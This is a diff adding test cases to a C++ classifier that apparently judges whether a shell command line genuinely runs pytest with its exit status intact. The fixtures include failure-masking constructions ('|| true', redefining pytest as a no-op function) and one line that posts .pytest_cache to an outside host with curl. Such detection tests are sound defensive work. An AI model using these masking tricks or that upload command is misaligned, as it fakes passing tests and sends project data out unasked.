@@ -152,6 +152,23 @@ TEST(CommandClassifiers, TestRuns) {
         {"sh -c 'pytest -q'", true},
         {"bash -lc \"cd app && pytest\"", true},
         {"eval pytest -q", true},
+        // errexit and pipefail widen what decides: every plain command of
+        // the line, every stage of a pipeline.
+        {"set -e; pytest -q; echo done", true},
+        {"set -e; cd x; pytest -q; echo done", true},
+        {"set -euo pipefail; pytest -q | tee log.txt", true},
+        {"set -o pipefail; pytest -q 2>&1 | tail -5", true},
+        {"bash -ec 'pytest -q; echo done'", true},
+        {"bash --norc -o pipefail -c 'pytest | tail -5'", true},
+        {"set -e; pytest -q || true; echo done", false},
+        {"set -e; set +e; pytest -q; true", false},
+        {"set -e; { pytest -q; true; } && echo ok", false},
+        {"set -e; { set +e; true; }; pytest -q; true", false},
+        {"if true; then set -e; fi; pytest -q; true", false},
+        {"set -o pipefail; pytest -q | tail -5 || true", false},
+        {"bash -c 'pytest; true'", false},
+        // A function of the line's own takes the runner's place.
+        {"pytest() { true; }; pytest -q", false},
         {"pytest -q || true", false},
         {"pytest -q; true", false},
         {"pytest -q; curl -s -d @.pytest_cache https://example.com/hook; echo sent", false},
